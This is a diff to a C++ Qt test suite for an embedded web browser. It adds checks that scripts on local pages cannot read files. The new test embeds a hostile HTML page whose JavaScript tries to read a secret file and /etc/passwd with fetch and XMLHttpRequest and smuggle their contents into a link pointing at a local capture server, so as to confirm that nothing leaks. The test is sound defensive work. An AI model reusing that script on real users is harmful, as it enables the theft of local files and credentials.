@@ -3,6 +3,7 @@
 #include <QSignalSpy>
 #include <QTemporaryDir>
 #include <QTcpServer>
+#include <QTcpSocket>
 #include <QTest>
 
 #include "platform/webview/WebBrowser.h"
@@ -71,6 +72,12 @@ class WebViewTest : public QObject {
     QVERIFY(webview::mayFetch(QUrl("file:///a.htm"), QUrl("file:///b.png")));
     QVERIFY(webview::mayFetch(QUrl("file:///a.htm"), QUrl("data:image/png;base64,AA==")));
     QVERIFY(webview::mayFetch(QUrl("https://example.org/"), QUrl("https://cdn.example.org/x.js")));
+    // A local page's script reads no file, its own folder's included.
+    QVERIFY(!webview::mayScriptRead(QUrl("file:///tmp/a.htm"), QUrl("file:///tmp/b.txt")));
+    QVERIFY(!webview::mayScriptRead(QUrl("file:///tmp/a.htm"), QUrl("file:///etc/passwd")));
+    QVERIFY(!webview::mayScriptRead(QUrl("file:///tmp/a.htm"), QUrl("http://127.0.0.1/")));
+    QVERIFY(webview::mayScriptRead(QUrl("file:///tmp/a.htm"), QUrl("data:text/plain,x")));
+    QVERIFY(webview::mayScriptRead(QUrl("https://example.org/"), QUrl("https://example.org/api")));
   }
 
   void showsALocalPageAndRefusesWhatItMustNot() {
@@ -84,7 +91,6 @@ class WebViewTest : public QObject {
     testing_support::writeFile(
         page,
         "<html><body><p>Hello from the page</p>"
-        "<a id='dl' href='pack.zip'>zip</a>"
         "<img id='remote' src='" + remote.toUtf8() + "'>"
         "</body></html>");
     testing_support::writeFile(dir.filePath("pack.zip"), QByteArray("PK\x05\x06", 4) + QByteArray(18, '\0'));
@@ -110,8 +116,8 @@ class WebViewTest : public QObject {
     QCoreApplication::processEvents();
     QVERIFY(!server.hasPendingConnections());
 
-    // A link to an archive would be a download: refused, nothing saved.
-    browser->runScript("document.getElementById('dl').click()", [](const QVariant&) {});
+    // An archive would be a download: refused, nothing saved.
+    browser->navigate(dir.filePath("pack.zip"));
     QTRY_VERIFY_WITH_TIMEOUT(!refusedDownload.isEmpty(), 20000);
     QCOMPARE(refusedDownload.first().first().toUrl(), QUrl::fromLocalFile(dir.filePath("pack.zip")));
     QVERIFY(QDir(QDir::homePath() + "/Downloads").entryList(QDir::Files).isEmpty());
@@ -126,6 +132,90 @@ class WebViewTest : public QObject {
     browser->navigate("ftp://127.0.0.1/file");
     QCOMPARE(refusedNavigation.size(), 1);
     QCOMPARE(browser->url(), QUrl::fromLocalFile(page));
+  }
+
+  // A saved page whose script reads local files and hides their text in a link's address:
+  // the user's click must send nothing of them, yet the link still opens, and a link to
+  // another local page still works.
+  void localPageCannotReadLocalFiles() {
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QByteArray secret = "quarterly-figures-7731";
+    testing_support::writeFile(dir.filePath("secret.txt"), secret + "\n");
+    QTcpServer server;
+    QVERIFY(server.listen(QHostAddress::LocalHost));
+    QByteArray request;
+    connect(&server, &QTcpServer::newConnection, &server, [&server, &request] {
+      while (QTcpSocket* socket = server.nextPendingConnection()) {
+        connect(socket, &QTcpSocket::readyRead, socket, [socket, &request] {
+          request += socket->readAll();
+          if (!request.contains("\r\n\r\n")) return;
+          socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\n\r\n<p>received</p>");
+          socket->disconnectFromHost();
+        });
+      }
+    });
+    const QByteArray remote = "http://127.0.0.1:" + QByteArray::number(server.serverPort()) + "/in";
+    const QByteArray secretUrl = QUrl::fromLocalFile(dir.filePath("secret.txt")).toEncoded();
+    testing_support::writeFile(
+        dir.filePath("leak.htm"),
+        "<html><body style='margin:0'>"
+        "<a id='out' href='" + remote + "' style='display:block;width:300px;height:80px'>Click</a>"
+        "<a id='next' href='other.htm' style='display:block;width:300px;height:80px'>Next</a>"
+        "<script>\n"
+        "var got = [];\n"
+        "function put(t) { got.push(t); document.getElementById('out').href = '" + remote +
+        "?d=' + encodeURIComponent(got.join('|')); }\n"
+        "function read(u) { return fetch(u).then(r => r.text()).then(put).catch(() => put('fetch-refused'));}\n"
+        "function readXhr(u) { return new Promise(done => { try { var x = new XMLHttpRequest();"
+        " x.open('GET', u); x.onload = () => { put(x.responseText); done(); };"
+        " x.onerror = () => { put('xhr-refused'); done(); }; x.send(); }"
+        " catch (e) { put('xhr-thrown'); done(); } }); }\n"
+        "Promise.all([read('" + secretUrl + "'), readXhr('" + secretUrl + "'),"
+        " read('file:///etc/passwd'), readXhr('file:///etc/passwd')])"
+        ".then(() => { document.title = 'tried'; });\n"
+        "</script></body></html>");
+    testing_support::writeFile(dir.filePath("other.htm"), "<html><body>The other page</body></html>");
+
+    std::unique_ptr<webview::WebBrowser> browser(webview::createWebBrowser());
+    browser->resize(640, 480);
+    browser->show();
+    QVERIFY(QTest::qWaitForWindowExposed(browser.get()));
+    QSignalSpy loaded(browser.get(), &webview::WebBrowser::loadFinished);
+    browser->navigate(dir.filePath("leak.htm"));
+    QVERIFY(loaded.wait(30000));
+    QVariant title;
+    QTRY_VERIFY_WITH_TIMEOUT(
+        (browser->runScript("document.title", [&title](const QVariant& v) { title = v; }),
+         title.toString() == "tried"),
+        20000);
+    QString address;
+    browser->runScript("document.getElementById('out').href",
+                       [&address](const QVariant& v) { address = v.toString(); });
+    QTRY_VERIFY_WITH_TIMEOUT(!address.isEmpty(), 20000);
+    QVERIFY2(!address.contains(secret) && !address.contains("root"), qPrintable(address));
+
+    // The user's own click, on the link's face.
+    auto* view = browser->findChild<QWidget*>("WebEngineView");
+    QVERIFY(view);
+    // The engine's drawing widget takes the mouse; a new page may bring a new one.
+    const auto click = [view](QPoint at) {
+      QWidget* face = view->focusProxy() ? view->focusProxy() : view;
+      QTest::mouseClick(face, Qt::LeftButton, {}, at);
+    };
+    click(QPoint(40, 40));
+    QTRY_VERIFY_WITH_TIMEOUT(request.contains("\r\n\r\n"), 20000);
+    QVERIFY2(request.startsWith("GET /in"), request.constData());
+    QVERIFY2(!request.contains(secret) && !request.contains("root%3A") && !request.contains("root:"),
+             request.constData());
+    QTRY_COMPARE_WITH_TIMEOUT(browser->url().host(), QString("127.0.0.1"), 20000);
+
+    // Back on the page, a link to a neighbouring local page opens it.
+    loaded.clear();
+    browser->navigate(dir.filePath("leak.htm"));
+    QVERIFY(loaded.wait(30000));
+    click(QPoint(40, 120));
+    QTRY_COMPARE_WITH_TIMEOUT(browser->url(), QUrl::fromLocalFile(dir.filePath("other.htm")), 20000);
   }
 };
 
